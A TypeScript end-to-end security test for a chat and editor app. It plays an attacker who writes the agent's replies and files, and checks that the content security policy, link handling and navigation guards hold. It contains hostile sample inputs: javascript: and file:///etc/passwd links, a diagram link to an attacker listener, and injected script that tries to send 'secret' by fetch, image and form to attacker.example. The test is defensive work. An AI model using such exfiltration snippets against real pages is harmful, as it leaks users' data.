// @vitest-environment node
// The main window as an attacker who writes the agent's replies and the project's files would try
// it: a diagram's link, a Markdown file's stripped and relative links, a navigation driven through
// the debugging port, and a request, an image or a form sent to another origin. Nothing moves the
// window off the app's origin, nothing reaches the attacker's listener, and the page runs under its
// content security policy without a violation on any screen a user passes; a remote image the user
// loads comes through the app.
import { buildAppOnce } from "@ovikhub/test-support/app-harness";
import type { RunningApp } from "@ovikhub/test-support/app-harness";
import { startLoopbackSite, type LoopbackSite } from "@ovikhub/test-support/loopback-site";
import { afterEach, beforeAll, describe, expect, it } from "vitest";
import { COMPOSER, launchWithFakeProvider, sendPrompt, stopChatApps } from "./fixtures/chat-app";
import { animationsSettled } from "./fixtures/page-settled";

beforeAll(async () => {
  await buildAppOnce();
}, 180_000);

let site: LoopbackSite | null = null;
afterEach(async () => {
  await stopChatApps();
  await site?.close();
  site = null;
});

/** A 48×24 blue picture, as a remote host serves it. */
const CHART_PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAADAAAAAYCAIAAAAzn+mLAAAAK0lEQVR42u3OAQkAAAgDsDe0kN21huBgAZbqOSVCQkJCQkJCQkJCQkK/QguGYA15rl0znQAAAABJRU5ErkJggg==",
  "base64",
);

const sourcesOf = (policy: string | null, name: string) =>
  (policy ?? "")
    .split("; ")
    .find((directive) => directive.startsWith(`${name} `))
    ?.split(" ")
    .slice(1) ?? [];

const cspViolations = async (app: RunningApp) =>
  (await app.mainLog()).split("\n").filter((line) => /Content Security Policy|Refused to/i.test(line));

const POLL = { timeout: 15_000 };

describe("the main window's security", () => {
  it("stays on the app's origin and runs under its policy without a violation", async () => {
    // A remote host of pictures, on loopback: the app reads it only because the test names it.
    site = await startLoopbackSite({ "/chart.png": { body: CHART_PNG, type: "image/png" } });
    const { app, models } = await launchWithFakeProvider({
      settings: { layoutPreference: "editor" },
      launch: { env: { OVIK_TEST_REMOTE_IMAGE_ORIGINS: site.origin } },
    });
    // The fake model server stands for the attacker's listener: it records every request it hears.
    const attacker = {
      origin: `http://127.0.0.1:${models.port}`,
      hits: () => models.requests.filter((request) => request.path.startsWith("/attacker/")),
    };
    const { page } = app;
    const appUrl = page.url();

    // The page's answer carries the policy.
    const header = await page.evaluate(() =>
      fetch(location.href).then((response) => response.headers.get("content-security-policy")),
    );
    expect(header).toMatch(/(^|; )script-src 'self'(;|$)/);
    expect(header).toMatch(/(^|; )object-src 'none'(;|$)/);
    expect(header).toMatch(/(^|; )base-uri 'none'(;|$)/);
    expect(header).toMatch(/(^|; )frame-ancestors 'none'(;|$)/);
    expect(header).toMatch(/(^|; )form-action 'none'(;|$)/);
    // Requests and images reach the app, its server and its account service, no other origin.
    const serverOrigin = new URL(app.serverBaseUrl).origin;
    for (const name of ["connect-src", "img-src"]) {
      const sources = sourcesOf(header, name);
      expect(sources).toContain(serverOrigin);
      expect(sources.filter((source) => /^https?:$|^http:\/\/127\.0\.0\.1:\*$/.test(source))).toEqual([]);
    }
    await app.screenshot("window-security-1-start");

    models.script(
      {
        toolCalls: [
          {
            name: "write",
            arguments: {
              path: "notes.md",
              content: [
                "# 链接",
                "",
                "[脚本](javascript:alert(1)) [文件](file:///etc/passwd) [共享](smb://host/share) [自定义](ovik-x://y)",
                "",
                "[上级](../outside.txt) [同级](docs/other.md)",
                "",
              ].join("\n"),
            },
          },
          { name: "write", arguments: { path: "docs/other.md", content: "# 另一篇\n\n在这里。\n" } },
          { name: "write", arguments: { path: "src/app.ts", content: "export const answer = 42;\n" } },
        ],
      },
      [
        "代码在 [app.ts](src/app.ts)，笔记在 [notes.md](notes.md)：",
        "",
        "```ts",
        "export const answer = 42;",
        "```",
        "",
        "$$ \\sum_{i=1}^{n} i = \\frac{n(n+1)}{2} $$",
        "",
        `![远程图表](${site.origin}/chart.png)`,
        "",
        "```mermaid",
        "graph TD",
        "  A[打开文档] --> B[完成]",
        `  click A href "${attacker.origin}/attacker/diagram" _self`,
        "```",
      ].join("\n"),
    );
    await sendPrompt(app, "写点东西");
    const reply = page.locator(".pi-web-assistant-text", { hasText: "代码在" });
    await reply.waitFor({ timeout: 60_000 });
    await page.locator('.pi-web-assistant-message:not([data-streaming="true"])').last().waitFor();
    await reply.locator(".katex-display").waitFor();

    // A remote image waits for its button, then comes through the app, not from the page.
    const remoteImage = reply.locator(".markdown-remote-placeholder", { hasText: "127.0.0.1" });
    await remoteImage.getByRole("button", { name: "加载图片" }).click();
    const chart = reply.locator('img.markdown-message-image[alt="远程图表"]');
    await chart.waitFor(POLL);
    await expect.poll(() => chart.evaluate((image: HTMLImageElement) => image.naturalWidth), POLL).toBe(48);
    expect(await chart.getAttribute("src")).toMatch(/^data:image\/png;base64,/);
    await app.screenshot("window-security-2a-remote-image-loaded");

    // The diagram's link opens in the system browser; the window stays where it is.
    await reply.getByRole("button", { name: "预览" }).click();
    const node = reply.locator(".mermaid-block svg a").first();
    await node.waitFor(POLL);
    await app.screenshot("window-security-2-chat-diagram");
    await node.click();
    await expect
      .poll(() => app.shellOpens(), POLL)
      .toContainEqual({ action: "open-external", target: `${attacker.origin}/attacker/diagram` });
    expect(page.url()).toBe(appUrl);
    await page.locator(COMPOSER).waitFor();

    // The Markdown file's links: stripped and outside ones are inert, a workspace file opens in the app.
    const tab = (name: RegExp) => page.getByRole("tab", { name });
    await reply.locator("a", { hasText: "notes.md" }).click();
    await tab(/notes\.md/).waitFor(POLL);
    // The agent's last note opened by itself; closed, only the link can bring it back.
    await tab(/other\.md/).waitFor(POLL);
    await page.getByRole("button", { name: /^关闭 other\.md/, includeHidden: true }).click();
    await expect.poll(() => tab(/other\.md/).count(), POLL).toBe(0);
    const editor = page.locator('[data-active="true"] .markdown-editor-content .tiptap');
    await expect.poll(() => editor.locator("a").count(), POLL).toBe(6);
    await app.screenshot("window-security-3-markdown-links");
    for (const name of ["脚本", "文件", "共享", "自定义", "上级"]) {
      await editor.locator("a", { hasText: name }).click();
    }
    await page.waitForTimeout(300);
    expect(await tab(/other\.md/).count()).toBe(0);
    await editor.locator("a", { hasText: "同级" }).click();
    await expect.poll(() => tab(/other\.md/).getAttribute("aria-selected"), POLL).toBe("true");
    await expect.poll(() => editor.textContent(), POLL).toContain("在这里");
    await app.screenshot("window-security-3b-markdown-link-opened");

    // The code editor, opened from the reply's file link.
    await reply.locator("a", { hasText: "app.ts" }).click();
    await page.locator(".code-editor-shell .cm-content").waitFor(POLL);
    await expect
      .poll(() => page.locator(".code-editor-shell .cm-content").textContent(), POLL)
      .toContain("42");
    await app.screenshot("window-security-4-code-editor");

    await page.getByRole("button", { name: "打开设置", exact: true }).click();
    const settings = page.getByRole("dialog", { name: "设置" });
    await settings.waitFor();
    await animationsSettled(page);
    await app.screenshot("window-security-5-settings");
    await page.keyboard.press("Escape");
    await settings.waitFor({ state: "detached" });

    // Told through the debugging port to go elsewhere, the window refuses, whoever asks.
    await expect(page.goto(`${attacker.origin}/attacker/driven`)).rejects.toThrow(/ERR_ABORTED/);
    await page.evaluate((target) => void (location.href = target), `${attacker.origin}/attacker/assigned`);
    await page.waitForTimeout(500);
    expect(page.url()).toBe(appUrl);
    expect(await page.evaluate(() => typeof (globalThis as { appApi?: object }).appApi)).toBe("object");
    await page.locator(COMPOSER).waitFor();
    await app.screenshot("window-security-6-after-refused-navigation");

    expect(attacker.hits()).toEqual([]);
    expect((await app.shellOpens()).filter(({ target }) => target.includes("ovik-app.localhost"))).toEqual(
      [],
    );
    expect(await cspViolations(app)).toEqual([]);

    // Script that slipped in could send nothing elsewhere: no request, no image, no form.
    const attempts = await page.evaluate(async (origin) => {
      const seen: string[] = [];
      document.addEventListener("securitypolicyviolation", (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
      const send = (url: string) =>
        fetch(url, { method: "POST", body: "secret" }).then(
          () => "sent",
          () => "blocked",
        );
      const fetched = [await send(`${origin}/attacker/fetch`), await send("https://attacker.example/fetch")];
      const image = await new Promise<string>((resolve) => {
        const probe = new Image();
        probe.onload = () => resolve("loaded");
        probe.onerror = () => resolve("blocked");
        probe.src = `${origin}/attacker/image.png?secret`;
      });
      const sink = Object.assign(document.createElement("iframe"), { name: "attacker-sink", hidden: true });
      const form = Object.assign(document.createElement("form"), {
        action: `${origin}/attacker/form`,
        method: "post",
        target: "attacker-sink",
      });
      document.body.append(sink, form);
      form.submit();
      const deadline = Date.now() + 5_000;
      while (!seen.some((entry) => entry.startsWith("form-action")) && Date.now() < deadline)
        await new Promise((resolve) => requestAnimationFrame(resolve));
      sink.remove();
      form.remove();
      return { fetched, image, seen };
    }, attacker.origin);
    expect(attempts.fetched).toEqual(["blocked", "blocked"]);
    expect(attempts.image).toBe("blocked");
    const directives = attempts.seen.map((entry) => entry.split(" ")[0]);
    expect(directives.filter((name) => name === "connect-src")).toHaveLength(2);
    expect(directives).toContain("img-src");
    expect(directives).toContain("form-action");
    expect(attacker.hits()).toEqual([]);
  }, 180_000);
});
